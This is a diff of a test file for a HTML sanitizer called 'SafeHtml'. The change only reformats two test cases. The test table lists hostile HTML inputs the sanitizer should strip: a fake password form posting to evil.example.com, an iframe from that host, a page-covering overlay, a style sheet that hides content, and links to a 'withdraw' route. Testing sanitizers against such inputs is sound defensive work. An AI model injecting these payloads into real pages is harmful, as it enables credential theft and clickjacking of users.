@@ -30,8 +30,16 @@ describe('SafeHtml', () => {
   it.each([
     ['a full-screen overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">text</div>', '[style]'],
     ['a style sheet', '<style>body{display:none}</style><p>text</p>', 'style'],
-    ['a fake password form', '<form action="https://evil.example.com/"><input type="password" name="p"><button>OK</button></form><p>text</p>', 'form,input,button'],
-    ['a lone field, list and text area', '<input value="x"><select><option>a</option></select><textarea>t</textarea><p>text</p>', 'input,select,textarea,option'],
+    [
+      'a fake password form',
+      '<form action="https://evil.example.com/"><input type="password" name="p"><button>OK</button></form><p>text</p>',
+      'form,input,button',
+    ],
+    [
+      'a lone field, list and text area',
+      '<input value="x"><select><option>a</option></select><textarea>t</textarea><p>text</p>',
+      'input,select,textarea,option',
+    ],
     ['a frame', '<iframe src="https://evil.example.com/"></iframe><p>text</p>', 'iframe'],
     ['a link into the app', '<a href="#/user/withdraw">text</a>', 'a[href]'],
     ['a link to an app path', '<a href="/user/withdraw">text</a>', 'a[href]'],
